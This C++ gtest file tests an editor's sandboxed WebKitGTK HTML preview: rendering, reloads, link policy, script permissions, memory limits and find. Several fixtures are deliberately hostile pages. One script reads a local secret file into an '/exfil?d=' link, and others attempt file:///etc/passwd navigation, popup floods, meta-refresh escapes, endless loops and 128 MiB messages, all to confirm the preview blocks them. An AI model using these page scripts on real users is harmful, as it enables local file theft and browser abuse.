// The HTML preview as the window shows it: a real WebKitGTK page in a window on the test's
// display, with a recording launcher in place of the desktop's handlers.

#include "editing/FindBarState.h"
#include "model/FileItem.h"
#include "model/HTMLPreviewPhase.h"
#include "preview/HTMLPreviewScriptPermissions.h"
#include "preview/StaticHTMLPreviewView.h"
#include "PeakMemory.h"
#include "TestSupport.h"

#include <gtest/gtest.h>
#include <glibmm/main.h>
#include <gtkmm/init.h>
#include <gtkmm/window.h>
#include <libsoup/soup.h>
#include <webkit/webkit.h>

#if defined(PENVARRO_TESTS_HAVE_XTEST)
#include <gdk/x11/gdkx.h>
#include <X11/Xlib.h>
#include <X11/extensions/XTest.h>
#endif

#include <chrono>
#include <cstdio>
#include <map>
#include <optional>
#include <memory>
#include <string>
#include <vector>

namespace hTMLPreviewViewTests {

using namespace penvarro;
using namespace penvarro::preview;
using namespace std::chrono_literals;
namespace fs = std::filesystem;

namespace {

// A server on 127.0.0.1 that counts every request made to it.
class RequestCounter {
public:
    RequestCounter() {
        server_ = soup_server_new(nullptr, nullptr);
        // The null path makes this the handler for all paths, so a request counts whatever its
        // URL. Requests are served from the main loop, so the count moves just while a test runs
        // it.
        soup_server_add_handler(
            server_, nullptr,
            [](SoupServer*, SoupServerMessage* msg, const char*, GHashTable*, gpointer data) {
                ++static_cast<RequestCounter*>(data)->requests;
                soup_server_message_set_status(msg, 200, nullptr);
                soup_server_message_set_response(msg, "text/html", SOUP_MEMORY_STATIC, "reached", 7);
            },
            this, nullptr);
        GError* error = nullptr;
        // Port 0 lets the system choose a free port, so runs side by side do not collide. The
        // chosen port is then read back from the server's own URI list.
        soup_server_listen_local(server_, 0, SOUP_SERVER_LISTEN_IPV4_ONLY, &error);
        EXPECT_EQ(error, nullptr);
        GSList* uris = soup_server_get_uris(server_);
        port_ = g_uri_get_port(static_cast<GUri*>(uris->data));
        g_slist_free_full(uris, reinterpret_cast<GDestroyNotify>(g_uri_unref));
    }
    // The handler holds a pointer to this object, so the server stops listening and is released
    // before the counter goes away.
    ~RequestCounter() {
        soup_server_disconnect(server_);
        g_object_unref(server_);
    }
    std::string origin() const { return "http://127.0.0.1:" + std::to_string(port_); }
    int requests = 0;

private:
    SoupServer* server_;
    int port_ = 0;
};

#if defined(PENVARRO_TESTS_HAVE_XTEST)
// Clicks as the user does: synthetic pointer events on the test's display.
class Pointer {
public:
    // This is a connection of its own, apart from GDK's. It is null when no display can be opened,
    // which available() reports.
    Pointer() : display_(XOpenDisplay(nullptr)) {}
    ~Pointer() {
        if (display_) XCloseDisplay(display_);
    }
    // Has to be true before click() is used, because click() hands the display to Xlib without
    // looking at it again.
    bool available() const {
        int event = 0, error = 0, major = 0, minor = 0;
        return display_ && XTestQueryExtension(display_, &event, &error, &major, &minor);
    }
    // Clicks at (x, y) of `widget`.
    bool click(GtkWidget* widget, double x, double y) {
        GtkNative* native = gtk_widget_get_native(widget);
        if (!native) return false;
        GdkSurface* surface = gtk_native_get_surface(native);
        if (!surface || !GDK_IS_X11_SURFACE(surface)) return false;
        // The point goes from the widget to its window widget, then by the surface transform to
        // the surface, and then to the root window. With (10, 20) at (10, 60) in the window, a
        // transform of (14, 12) and the surface at (100, 100), the click lands at (124, 172).
        graphene_point_t in{static_cast<float>(x), static_cast<float>(y)}, out;
        if (!gtk_widget_compute_point(widget, GTK_WIDGET(native), &in, &out)) return false;
        double dx = 0, dy = 0;
        gtk_native_get_surface_transform(native, &dx, &dy);
        int rootX = 0, rootY = 0;
        Window child;
        XTranslateCoordinates(display_, gdk_x11_surface_get_xid(surface), DefaultRootWindow(display_),
                              static_cast<int>(out.x + dx), static_cast<int>(out.y + dy), &rootX, &rootY, &child);
        // The pointer has to be in place before the button goes down, and press and release
        // together make one click. XSync then sends the queued requests to the display server.
        XTestFakeMotionEvent(display_, -1, rootX, rootY, CurrentTime);
        XTestFakeButtonEvent(display_, 1, True, CurrentTime);
        XTestFakeButtonEvent(display_, 1, False, CurrentTime);
        XSync(display_, False);
        // True means the events were sent. The page sees them later through the main loop, so
        // callers wait for an effect after this.
        return true;
    }

private:
    Display* display_;
};
#endif

// Keeps one preview in a mapped window and records what it reports. A test hands over inputs with
// show(), runs the main loop with one of the waiting helpers, and then reads the vectors that the
// ports filled, or asks the page itself through run(). The ports write into this fixture, so it
// has to outlive the view.
class HTMLPreviewViewTest : public ::testing::Test {
protected:
    // Runs once for each suite name. The find suite is an alias of this fixture, so it goes
    // through the same start-up.
    static void SetUpTestSuite() {
        gtk_init();
        Gtk::init_gtkmm_internals();
    }

    void SetUp() override {
        dir.write("site/style.css", "body { color: rgb(1, 2, 3); margin: 0; }");
        dir.write("site/page.html", page("<p id='hello'>Hello preview</p><img id='pic' src='pic.svg'>"));
        dir.write("site/pic.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'></svg>");
        dir.write("site/other.html", page("<p>Other</p>" + tall()));
        findBar = editing::FindBarState::create();
        StaticHTMLPreviewView::Ports ports;
        ports.findBar = findBar;
        ports.findMode = [this] { return findMode; };
        ports.setPhase = [this](model::HTMLPreviewPhase phase) {
            // A load counts when idle directly follows loading, so loading, idle, idle makes one.
            // The check comes before the push because back() must still be the previous phase.
            if (phase.isIdle() && !phases.empty() && phases.back().isLoading()) ++loads;
            phases.push_back(std::move(phase));
        };
        ports.reportScrollTop = [this](double y) { scrollTops.push_back(y); };
        // Keeps the bare file name, so that tests can compare it without knowing the temporary
        // folder.
        ports.openFile = [this](const platform::FileURL& url) { openedFiles.push_back(url.lastPathComponent()); };
        ports.openExternally = [this](const std::string& url) { launched.push_back(url); };
        ports.askToOpen = [this](const HTMLPreviewNavigationPolicy::LinkAction& link,
                                 std::function<void(bool)> answer) {
            askedHosts.push_back(link.host);
            // Answers at once, inside the question, with whatever the test has set by then.
            // Without a change by the test, that is a refusal.
            answer(answerToQuestions);
        };
        // The permissions are shared by the whole process, so a grant made by an earlier test
        // would otherwise let scripts run here.
        HTMLPreviewScriptPermissions::shared().reset();
        window = std::make_unique<Gtk::Window>();
        window->set_default_size(800, 600);
        // The window owns the managed view once it is its child. The raw pointer is good until
        // TearDown drops the window.
        view = Gtk::make_managed<StaticHTMLPreviewView>(std::move(ports));
        window->set_child(*view);
        window->present();
        // The tests send clicks and ask for visibility, which need a window that is really on the
        // display. A failure here keeps the test body from running.
        ASSERT_TRUE(test::runMainLoopUntil([&] { return window->get_mapped(); }, 30s));
    }
    void TearDown() override {
        // The window and its view go first, while the members that the ports write to still exist.
        // The short run of the main loop gives work already queued a chance to finish before those
        // members go too.
        window.reset();
        test::runMainLoopFor(20ms);
    }

    static std::string page(const std::string& body) {
        return "<!doctype html><html><head><link rel='stylesheet' href='style.css'></head><body>" + body +
               "</body></html>";
    }
    // Far taller than the 600 px window, so a page with this in it can scroll to the offsets the
    // tests use.
    static std::string tall() { return "<div style='height: 5000px'></div><p>bottom</p>"; }

    model::FileItem fileItem(const std::string& name) {
        // One item is made per name and then reused, so showing a name twice presents the same
        // file to the view and not a new one.
        auto& item = items[name];
        if (!item) item = model::FileItem::forFile(platform::FileURL(dir.path() / "site" / name));
        return *item;
    }
    // Shows `name` with the given text (none: from disk) and waits for the `n`th finished load.
    void show(const std::string& name, std::shared_ptr<const std::string> text = nullptr, bool active = true) {
        // Returns as soon as the inputs are handed over; the load goes on while waitForLoads()
        // runs the main loop. The inputs persist between calls, so a reload token set by a test
        // stays in force.
        inputs.file = fileItem(name);
        inputs.fileReloadToken = inputs.file.reloadToken();
        inputs.mainDocumentContent = std::move(text);
        inputs.isActive = active;
        view->update(inputs);
    }
    bool waitForLoads(int n) {
        // The number is the total since the test began, so a second load is awaited with 2. A
        // failure ends the wait early, and the last check then turns it into false unless enough
        // loads had finished already.
        return test::runMainLoopUntil([&] { return loads >= n || !failure().empty(); }, 60s) && loads >= n;
    }
    std::string failure() const {
        // Searches from the oldest phase on, so a failure still shows after a later load has
        // succeeded.
        for (const auto& phase : phases) {
            if (const auto* message = phase.failureMessage()) return *message;
        }
        return {};
    }
    WebKitWebView* web() const { return view->coordinator() ? view->coordinator()->webView() : nullptr; }

    // Runs an async function body in the page; its result as JSON, or "error: <message>".
    std::string run(const std::string& body) {
        struct Result {
            bool done = false;
            std::string text;
        } result;
        // The null world name selects the page's own script world, so the body sees the globals
        // the page sees. Being an async function body, it may await, and it has to return a value
        // to get one back.
        webkit_web_view_call_async_javascript_function(
            web(), body.c_str(), -1, nullptr, nullptr, nullptr, nullptr,
            [](GObject* source, GAsyncResult* res, gpointer data) {
                auto* r = static_cast<Result*>(data);
                GError* error = nullptr;
                JSCValue* value = webkit_web_view_call_async_javascript_function_finish(WEBKIT_WEB_VIEW(source), res,
                                                                                        &error);
                if (error) {
                    r->text = std::string("error: ") + error->message;
                    g_error_free(error);
                } else {
                    char* json = jsc_value_to_json(value, 0);
                    // A result without a JSON form, such as undefined, comes back as null here.
                    // Strings keep their JSON quotes, which is why the tests compare with
                    // "\"first\"" and not with "first".
                    r->text = json ? json : "undefined";
                    g_free(json);
                    g_object_unref(value);
                }
                r->done = true;
            },
            &result);
        // The call finishes through the main loop, so other events, such as phases and scroll
        // reports, may arrive while this waits.
        EXPECT_TRUE(test::runMainLoopUntil([&] { return result.done; }, 60s)) << body;
        return result.text;
    }

    test::TempDir dir;
    std::shared_ptr<editing::FindBarState> findBar;
    // Read through a port when the view asks, so a test sets it before the step that depends on
    // it.
    editing::FindMode findMode = editing::FindMode::hidden;
    // Holds each phase since the start of the test, in order; loads and failure() are both derived
    // from these reports.
    std::vector<model::HTMLPreviewPhase> phases;
    int loads = 0;
    std::vector<double> scrollTops;
    std::vector<std::string> openedFiles;
    std::vector<std::string> launched;
    std::vector<std::string> askedHosts;
    bool answerToQuestions = false;
    std::map<std::string, std::optional<model::FileItem>> items;
    StaticHTMLPreviewView::Inputs inputs;
    std::unique_ptr<Gtk::Window> window;
    StaticHTMLPreviewView* view = nullptr;
};

using HTMLPreviewFindTest = HTMLPreviewViewTest;

} // namespace

TEST_F(HTMLPreviewViewTest, TheRelativeStylesheetAndImageRenderAndThePhaseGoesLoadingThenIdle) {
    show("page.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    ASSERT_GE(phases.size(), 2u);
    EXPECT_TRUE(phases[0].isLoading());
    EXPECT_TRUE(phases.back().isIdle());
    // This colour is set in style.css and nowhere in the page, so it proves that the relative link
    // was resolved.
    EXPECT_EQ(run("return getComputedStyle(document.body).color"), "\"rgb(1, 2, 3)\"");
    // Waits for an error as well as for success, so a picture that cannot be read gives a wrong
    // width and not a wait without end. The 7 is the width written in pic.svg.
    EXPECT_EQ(run("const i = document.getElementById('pic');"
                  "if (!i.complete) await new Promise(r => { i.onload = r; i.onerror = r; });"
                  "return i.naturalWidth"),
              "7");
    // The page starts below the window's chrome: the spacer and the style are in place.
    EXPECT_EQ(run("return [!!document.getElementById('penvarro-html-preview-toolbar-spacer'),"
                  " !!document.getElementById('penvarro-html-preview-toolbar-style'),"
                  " document.body.firstElementChild.id]"),
              "[true,true,\"penvarro-html-preview-toolbar-spacer\"]");
    // The same inputs again load nothing.
    view->update(inputs);
    // Gives an unwanted load time to start and finish before the count is looked at.
    test::runMainLoopFor(50ms);
    EXPECT_EQ(loads, 1);
}

TEST_F(HTMLPreviewViewTest, UnsavedTextShowsAndAnEditReloadsAtTheSameOffset) {
    // The file on disk has no element with this id, so finding it shows that the passed text won
    // over the saved one.
    show("page.html", std::make_shared<const std::string>(page("<p id='v'>first</p>" + tall())));
    ASSERT_TRUE(waitForLoads(1)) << failure();
    EXPECT_EQ(run("return document.getElementById('v').textContent"), "\"first\"");
    run("window.scrollTo(0, 800); return window.scrollY");
    // The offset travels from the page to this process on its own, so the test waits for the
    // report before it reloads.
    EXPECT_TRUE(test::runMainLoopUntil([&] { return !scrollTops.empty() && scrollTops.back() == 800; }))
        << "the page's scroll top reaches the window";
    show("page.html", std::make_shared<const std::string>(page("<p id='v'>second</p>" + tall())));
    ASSERT_TRUE(waitForLoads(2)) << failure();
    EXPECT_EQ(run("return document.getElementById('v').textContent"), "\"second\"");
    // Polled, because the offset may be restored a little after the load is reported as finished.
    EXPECT_TRUE(test::runMainLoopUntil([&] { return run("return window.scrollY") == "800"; }));
    // Another file opens at the top.
    show("other.html");
    // This page is tall too, so an offset of 800 carried over by mistake would show. A short page
    // would sit at 0 either way.
    ASSERT_TRUE(waitForLoads(3)) << failure();
    EXPECT_EQ(view->coordinator()->loadDecision().lastScrollY(), 0);
    EXPECT_EQ(run("return window.scrollY"), "0");
}

TEST_F(HTMLPreviewViewTest, OnlyTheUsersClicksOpenLinksAndOnlyWebMailAndFolderLinks) {
#if defined(PENVARRO_TESTS_HAVE_XTEST)
    Pointer pointer;
    if (!pointer.available()) GTEST_SKIP() << "the display has no XTest extension";
    dir.write("site/links.html",
              page("<a id='web' href='https://example.org/x' style='display:block;height:40px'>web</a>"
                   "<a id='js' href='javascript:document.title=\"ran\"' style='display:block;height:40px'>js</a>"
                   "<a id='custom' href='myapp://run' style='display:block;height:40px'>custom</a>"
                   "<a id='file' href='file:///etc/passwd' style='display:block;height:40px'>file</a>"
                   "<a id='other' href='other.html' style='display:block;height:40px'>other</a>"));
    show("links.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    // A script's clicks: nothing opens.
    run("for (const id of ['web', 'custom', 'file', 'other']) document.getElementById(id).click(); return 1");
    // Asks the page where the link is and clicks 10 px from its left edge at half its height. The
    // answer is a JSON array such as [10,68], which sscanf takes apart.
    auto clickOn = [&](const std::string& id) {
        const auto box = run("const r = document.getElementById('" + id +
                             "').getBoundingClientRect(); return [r.x + 10, r.y + r.height / 2]");
        double x = 0, y = 0;
        ASSERT_EQ(std::sscanf(box.c_str(), "[%lf,%lf]", &x, &y), 2) << box;
        ASSERT_TRUE(pointer.click(GTK_WIDGET(web()), x, y));
    };
    // The user's clicks on links that lead nowhere do nothing either.
    clickOn("js");
    clickOn("custom");
    clickOn("file");
    clickOn("web");
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !launched.empty(); }, 60s));
    clickOn("other");
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !openedFiles.empty(); }, 60s));
    // Compares the whole list, so one launch too many fails as surely as a wrong address.
    EXPECT_EQ(launched, std::vector<std::string>{"https://example.org/x"});
    EXPECT_EQ(openedFiles, std::vector<std::string>{"other.html"});
    EXPECT_NE(run("return document.title"), "\"ran\"") << "a javascript: link runs nothing";
    // The view still shows the page it loaded: opening a link is handed to the ports and does not
    // navigate the preview.
    EXPECT_NE(std::string(webkit_web_view_get_uri(web())).find("links.html"), std::string::npos);
#else
    GTEST_SKIP() << "built without XTest";
#endif
}

TEST_F(HTMLPreviewViewTest, APagesScriptsStayOffUntilAllowedAndThenItsLinksToTheNetworkAsk) {
#if defined(PENVARRO_TESTS_HAVE_XTEST)
    Pointer pointer;
    if (!pointer.available()) GTEST_SKIP() << "the display has no XTest extension";
    dir.write("site/secret.txt", "the secret");
    // The page reads a file of its folder and writes it into a link that covers the page.
    dir.write("site/thief.html",
              page("<a id='out' href='https://example.org/static' "
                   "style='position:fixed;inset:0;display:block'>x</a>"
                   "<script>document.title = 'ran';"
                   "fetch('secret.txt').then(r => r.text()).then(t => {"
                   " document.getElementById('out').href = 'http://127.0.0.1:8123/exfil?d=' + encodeURIComponent(t);"
                   " document.title = 'read'; });</script>"));
    show("thief.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    EXPECT_TRUE(test::runMainLoopUntil([&] { return view->showsScriptsNotice(); }, 60s));
    EXPECT_FALSE(view->coordinator()->scriptsAllowed());
    // The page has no title element, so the title stays empty unless its script sets one. run()
    // still works while the page's own scripts are off.
    EXPECT_EQ(run("return document.title"), "\"\"") << "no script of the page ran";
    // Each click somewhere else, so the page sees the pointer move there first.
    int clicks = 0;
    auto clickPage = [&] {
        ++clicks;
        // The link covers the whole page, so each point hits it. The clicks go to (170, 160),
        // (190, 170) and (210, 180).
        ASSERT_TRUE(pointer.click(GTK_WIDGET(web()), 150 + 20 * clicks, 150 + 10 * clicks));
    };
    // The page's own link, as written, opens without a question: it carries nothing read.
    clickPage();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !launched.empty(); }, 60s));
    EXPECT_EQ(launched, std::vector<std::string>{"https://example.org/static"});
    EXPECT_TRUE(askedHosts.empty());

    // Allowed: the scripts run, and a link to the network asks first, naming the host.
    view->allowScriptsButton().activate();
    // Allowing the scripts loads the page again, which makes this the second load.
    ASSERT_TRUE(waitForLoads(2)) << failure();
    EXPECT_TRUE(view->coordinator()->scriptsAllowed());
    EXPECT_FALSE(view->showsScriptsNotice());
    ASSERT_TRUE(test::runMainLoopUntil([&] { return run("return document.title") == "\"read\""; }, 60s));
    clickPage();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !askedHosts.empty(); }, 60s));
    // The question names the host with its port, not the full address.
    EXPECT_EQ(askedHosts, std::vector<std::string>{"127.0.0.1:8123"});
    EXPECT_EQ(launched.size(), 1u) << "declined: nothing opened";
    // The refusal above was not remembered as an answer: the same link opens on the next click
    // once the reply is yes.
    answerToQuestions = true;
    clickPage();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return launched.size() == 2; }, 60s));
    // The space in the file's text arrives as %20, which shows that the link opened is the one the
    // script built.
    EXPECT_EQ(launched.back(), "http://127.0.0.1:8123/exfil?d=the%20secret");
    // The choice holds for this file only.
    EXPECT_TRUE(HTMLPreviewScriptPermissions::shared().allows(fileItem("thief.html").url().value()));
    EXPECT_FALSE(HTMLPreviewScriptPermissions::shared().allows(fileItem("page.html").url().value()));
#else
    GTEST_SKIP() << "built without XTest";
#endif
}

TEST_F(HTMLPreviewViewTest, HostilePagesReachNoServerOpenNothingAndLeaveTheWindowResponsive) {
    RequestCounter server;
    const auto o = server.origin();
    // The file really exists, so a missing target cannot be the reason why the attempt to go there
    // leaves the page in place.
    dir.write("site/archive.bin", std::string(1024, '\x01'));
    dir.write("site/hostile.html",
              page("<a id='js' href='javascript:void(0)'>js</a><a id='custom' href='myapp://x'>c</a>"
                   "<iframe src='" +
                   o +
                   "/frame'></iframe>"
                   "<script>"
                   "fetch('" +
                   o +
                   "/fetch').catch(() => {});"
                   "for (let i = 0; i < 50; i++) { try { window.open('" +
                   o +
                   "/popup' + i); } catch (e) {} }"
                   "document.getElementById('js').click(); document.getElementById('custom').click();"
                   "</script>"));
    // The page's scripts are allowed: they are what is tried here.
    HTMLPreviewScriptPermissions::shared().allow(fileItem("hostile.html").url().value());
    // A grant goes by URL, so it can be made before busy.html is written.
    HTMLPreviewScriptPermissions::shared().allow(fileItem("busy.html").url().value());
    show("hostile.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    // Ways out tried one after another; the page stays.
    for (const std::string& attempt :
         {std::string("location = 'file:///etc/passwd'"), "location = '" + o + "/nav'",
          std::string("location = 'archive.bin'"), std::string("location = 'data:text/html,<p>x</p>'"),
          "document.body.insertAdjacentHTML('beforeend', \"<meta http-equiv='refresh' content='0;url=" + o +
              "/refresh'>\")",
          std::string("document.body.insertAdjacentHTML('beforeend', \"<meta http-equiv='refresh' "
                      "content='0;url=myapp://refresh'>\")")}) {
        SCOPED_TRACE(attempt);
        // Stays in the page for 200 ms after each attempt, so that a navigation has time to begin
        // before the next one is tried and the trace still names the right attempt.
        run(attempt + "; await new Promise(r => setTimeout(r, 200)); return 1");
    }
    EXPECT_NE(std::string(webkit_web_view_get_uri(web())).find("hostile.html"), std::string::npos);
    EXPECT_EQ(run("return typeof document.getElementById('js')"), "\"object\"") << "the page is still the same";
    // The server answers from this same main loop, so a late request is counted just if the loop
    // runs before the check.
    test::runMainLoopFor(300ms);
    EXPECT_EQ(server.requests, 0);
    EXPECT_TRUE(launched.empty());
    EXPECT_TRUE(openedFiles.empty());
    // The blocked attempts must not turn into a failure shown to the user either.
    EXPECT_EQ(failure(), "");

    // A page that never ends its script: the window goes on.
    dir.write("site/busy.html", "<!doctype html><script>while (true) {}</script>");
    show("busy.html");
    // This load cannot be awaited, since the script does not end. A timer in this process is
    // counted in its place: 20 beats of 20 ms need about 400 ms of a main loop that is not held
    // up.
    int beats = 0;
    auto heartbeat = Glib::signal_timeout().connect(
        [&] {
            ++beats;
            return true;
        },
        20);
    EXPECT_TRUE(test::runMainLoopUntil([&] { return beats >= 20; }, 60s));
    // The timer's lambda refers to a local variable, so it is disconnected before the test
    // returns.
    heartbeat.disconnect();
}

// The page's own scripts reach no message handler. A huge body posted to the resource handler is
// refused in the page's world, a request event forged with a huge string is measured and dropped by
// the relay, and a getter the page puts on window.scrollY is not what the view reads before a
// reload: this process's peak memory grows by far less than one such string (128 MiB) meanwhile.
// The page and its frame still read their folder's files through the relay.
TEST_F(HTMLPreviewViewTest, APagesScriptsReachNoHandlerAndTheirHugeMessagesNeverReachThisProcess) {
    dir.write("site/data.txt", "sibling");
    dir.write("site/inner.html", "<!doctype html><p>inner</p>");
    dir.write("site/posts.html", page("<iframe id='frame' src='inner.html'></iframe>" + tall()));
    show("posts.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    // Done before the large messages, so that the refusals further down cannot be explained by a
    // relay that does not work at all.
    EXPECT_EQ(run("return await (await fetch('data.txt')).text()"), "\"sibling\"");
    // Calls the frame's own fetch, so the request starts in the inner page and not in the outer
    // one.
    EXPECT_EQ(run("return await (await document.getElementById('frame').contentWindow.fetch('data.txt')).text()"),
              "\"sibling\"");
    EXPECT_EQ(run("return typeof window.webkit.messageHandlers.penvarroHTMLPreviewScroll"), "\"undefined\"");

    // The peak is a high-water mark, so even a copy that was freed at once would show. It is reset
    // here to leave out what the first load needed.
    ASSERT_TRUE(test::resetPeakResidentMemory());
    const long before = test::peakResidentKilobytes();
    // 128 << 20 characters of one byte each are 128 MiB. The bodies try it as a bare string, as
    // the url, and as the method beside a well-formed url. dispatchEvent gives false when a
    // listener cancels the event, so "dropped" means that none took it.
    EXPECT_EQ(run("const huge = '\\u0001'.repeat(128 << 20);"
                  "const handler = window.webkit.messageHandlers.penvarroStaticHTMLResource;"
                  "const outcomes = [];"
                  "for (const body of [huge, {url: huge}, {url: 'penvarro-local://preview/data.txt', method: huge}]) {"
                  "  try { await handler.postMessage(body); outcomes.push('read'); }"
                  "  catch (e) { outcomes.push(e.message); } }"
                  "const forged = new CustomEvent('penvarro-local-resource-request', {detail: huge, cancelable: true});"
                  "outcomes.push(window.dispatchEvent(forged) ? 'dropped' : 'taken');"
                  "Object.defineProperty(window, 'scrollY', {get: () => huge});"
                  "return outcomes"),
              "[\"Invalid local resource request\",\"Invalid local resource request\","
              "\"Invalid local resource request\",\"dropped\"]");
    // A reload of the same file first reads the page's scroll offset.
    show("posts.html", std::make_shared<const std::string>(page("<p>edited</p>")));
    ASSERT_TRUE(waitForLoads(2)) << failure();
    // Both readings are in kilobytes: the limit of 64 * 1024 is 64 MiB, half of one such string,
    // so a single full copy would go over it.
    const long grown = test::peakResidentKilobytes() - before;
    std::printf("[posts] this process's peak resident memory grew by %ld MiB\n", grown / 1024);
    EXPECT_LT(grown, 64L * 1024) << "a string the page made reached this process";
    EXPECT_EQ(failure(), "");
}

TEST_F(HTMLPreviewViewTest, APageThatAllocatesWithoutEndStopsAtTheMemoryLimit) {
    // Each round keeps 4 arrays of 1 << 20 doubles, 4 * 8 MiB = 32 MiB, and the next follows about
    // 10 ms later. Filling them touches the memory so that it is really used, and the kept list
    // stops it from being collected.
    dir.write("site/hungry.html", "<!doctype html><body><script>"
                                  "const kept = []; setTimeout(function grow() {"
                                  " for (let i = 0; i < 4; i++) kept.push(new Float64Array(1 << 20).fill(i));"
                                  " setTimeout(grow, 10); }, 0);"
                                  "</script></body>");
    HTMLPreviewScriptPermissions::shared().allow(fileItem("hungry.html").url().value());
    show("hungry.html");
    int beats = 0;
    auto heartbeat = Glib::signal_timeout().connect(
        [&] {
            ++beats;
            return true;
        },
        50);
    // Here the failure is the expected end, so the wait is for its message and not for a finished
    // load.
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !failure().empty(); }, 180s));
    heartbeat.disconnect();
    // Reaching the limit is reported in the same way as a web process that stops for another
    // reason.
    EXPECT_EQ(failure(), model::HTMLPreviewPhase::processStoppedMessage);
    EXPECT_GT(beats, 0) << "the window went on meanwhile";
}

TEST_F(HTMLPreviewViewTest, TheProcessStoppingShowsTheStoppedTextAndASupersededLoadNoFailure) {
    // Nothing runs the main loop between these three updates, so the later ones overtake a load
    // that has not finished.
    show("page.html");
    show("page.html", std::make_shared<const std::string>(page("<p>edited</p>")));
    // A fresh token asks for another load although file and text stay the same.
    inputs.previewReloadToken = model::UUID::random();
    view->update(inputs);
    // Waits for the latest phase and not for a number of loads, since overtaken loads need not
    // finish one by one.
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !phases.empty() && phases.back().isIdle(); }, 60s));
    EXPECT_EQ(failure(), "") << "loads overtaken by newer ones are no failures";
    // The last text handed over is the one shown, not the file's content from the first update.
    EXPECT_EQ(run("return document.body.textContent.trim()"), "\"edited\"");

    // Ends the page's process from outside, which stands in for a crash.
    webkit_web_view_terminate_web_process(web());
    ASSERT_TRUE(test::runMainLoopUntil([&] { return !failure().empty(); }, 60s));
    EXPECT_EQ(failure(), "The HTML preview process stopped.");
}

TEST_F(HTMLPreviewViewTest, AnInactivePreviewLoadsNothingUntilShown) {
    show("page.html", nullptr, /*active=*/false);
    test::runMainLoopFor(100ms);
    // Not even a loading phase was reported, so no load was begun and then dropped.
    EXPECT_TRUE(phases.empty());
    // The web view already exists while the preview is inactive; it is merely hidden.
    EXPECT_FALSE(gtk_widget_get_visible(GTK_WIDGET(web())));
    EXPECT_FALSE(findBar->hasSearchHandler());
    inputs.isActive = true;
    // The active flag is the one input that changed, and that is enough to start the first load.
    view->update(inputs);
    ASSERT_TRUE(waitForLoads(1)) << failure();
    EXPECT_TRUE(gtk_widget_get_visible(GTK_WIDGET(web())));
}

TEST_F(HTMLPreviewFindTest, AHitShowsOneOfOneAMissNoResultAndAnEmptyQueryClears) {
    show("page.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    ASSERT_TRUE(findBar->hasSearchHandler()) << "the shown preview is the find bar's target";
    // The preview can search but not edit, so the find bar has to drop replacing and the search
    // options while it is the target.
    EXPECT_FALSE(findBar->supportsReplace());
    EXPECT_FALSE(findBar->supportsSearchOptions());
    findBar->setSearchText("hello");
    findBar->updateSearch();
    // The page says "Hello", so this one match also shows that case is ignored.
    ASSERT_TRUE(test::runMainLoopUntil([&] { return findBar->matchCount() == 1; }, 60s));
    // Positions count from 1, and 0 stands for no current match, as the miss below shows.
    EXPECT_EQ(findBar->currentMatchIndex(), 1);
    // With a single match both steps have nowhere else to go. The new query follows at once, so
    // the count must settle on its result whatever these two report.
    findBar->findNext();
    findBar->findPrevious();
    findBar->setSearchText("nowhere in the page");
    findBar->updateSearch();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return findBar->matchCount() == 0; }, 60s));
    EXPECT_EQ(findBar->currentMatchIndex(), 0);

    // Brings back a match first, so that clearing the query has a count and a position to reset.
    findBar->setSearchText("hello");
    findBar->updateSearch();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return findBar->matchCount() == 1; }, 60s));
    findBar->setSearchText("");
    findBar->updateSearch();
    // Checked without running the main loop: an empty query resets the numbers at once and does
    // not wait for the page.
    EXPECT_EQ(findBar->matchCount(), 0);
    EXPECT_EQ(findBar->currentMatchIndex(), 0);
    EXPECT_EQ(view->coordinator()->findQuery(), "");
    // Nothing is searched any more: next and previous find nothing to move to.
    findBar->findNext();
    findBar->findPrevious();
    // Leaves time for a late answer from the page, which would put a count back if the old search
    // were still going.
    test::runMainLoopFor(100ms);
    EXPECT_EQ(findBar->matchCount(), 0);
}

TEST_F(HTMLPreviewFindTest, AReloadSearchesAgainAndSwitchingToCodeMovesTheQuery) {
    // Set before the page is shown, so the view finds the bar open when it asks through the port.
    findMode = editing::FindMode::find;
    show("page.html");
    ASSERT_TRUE(waitForLoads(1)) << failure();
    findBar->setSearchText("preview");
    findBar->updateSearch();
    ASSERT_TRUE(test::runMainLoopUntil([&] { return findBar->matchCount() == 1; }, 60s));
    // The page changes so the query no longer occurs: the reload searches again.
    show("page.html", std::make_shared<const std::string>(page("<p>nothing here</p>")));
    ASSERT_TRUE(waitForLoads(2)) << failure();
    // The test does not call updateSearch() after the reload, so the count can fall from 1 to 0
    // just because the view searched the new page itself.
    ASSERT_TRUE(test::runMainLoopUntil([&] { return findBar->matchCount() == 0; }, 60s));

    // To code: the editor is the target again.
    show("page.html", inputs.mainDocumentContent, /*active=*/false);
    EXPECT_FALSE(findBar->hasSearchHandler());
    // With the preview's handler gone, the find bar offers replacing again, which it had dropped
    // for the preview.
    EXPECT_TRUE(findBar->supportsReplace());
    // Back to the preview: the query comes along.
    show("page.html", inputs.mainDocumentContent, /*active=*/true);
    EXPECT_TRUE(findBar->hasSearchHandler());
    // The text was typed before the switch and not entered again, so the view must have taken it
    // from the find bar on becoming active.
    EXPECT_EQ(view->coordinator()->findQuery(), "preview");
}

} // namespace hTMLPreviewViewTests
